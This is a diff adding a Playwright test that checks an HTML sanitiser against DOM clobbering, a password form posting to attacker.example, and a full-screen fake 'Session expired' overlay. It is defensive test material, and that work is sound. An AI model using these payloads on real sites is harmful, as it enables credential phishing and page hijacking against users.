@@ -127,4 +127,27 @@ test.describe('the hostile corpus in Chromium', () => {
     expect(outcomes.filter((outcome) => outcome.ran).map((outcome) => outcome.name)).toEqual([])
     for (const outcome of outcomes) expect(outcome.again, outcome.name).toBe(outcome.inserted)
   })
+
+  test('sanitised content names no globals of the page, asks for nothing and lays nothing over it', async ({ page }) => {
+    const found = await page.evaluate(async (path) => {
+      const { sanitizeHtml } = (await import(path)) as { sanitizeHtml: (html: string) => Promise<string> }
+      const holder = document.createElement('div')
+      document.body.append(holder)
+      holder.innerHTML = await sanitizeHtml(
+        '<a id="pwned" href="/x">x</a><img name="cookie" src="/a.jpg" alt="">' +
+          '<form id="signin" action="https://attacker.example/"><input name="password" type="password"><button>Go</button></form>' +
+          '<div class="cover" style="position: fixed; inset: 0; z-index: 9999">Session expired</div>',
+      )
+      const cover = holder.querySelector('.cover')
+      const outcome = {
+        globals: ['pwned', 'signin'].filter((name) => name in window),
+        cookie: typeof document.cookie,
+        controls: holder.querySelectorAll('form, input, button').length,
+        position: cover ? getComputedStyle(cover).position : null,
+      }
+      holder.remove()
+      return outcome
+    }, ModulePath)
+    expect(found).toEqual({ globals: [], cookie: 'string', controls: 0, position: 'static' })
+  })
 })
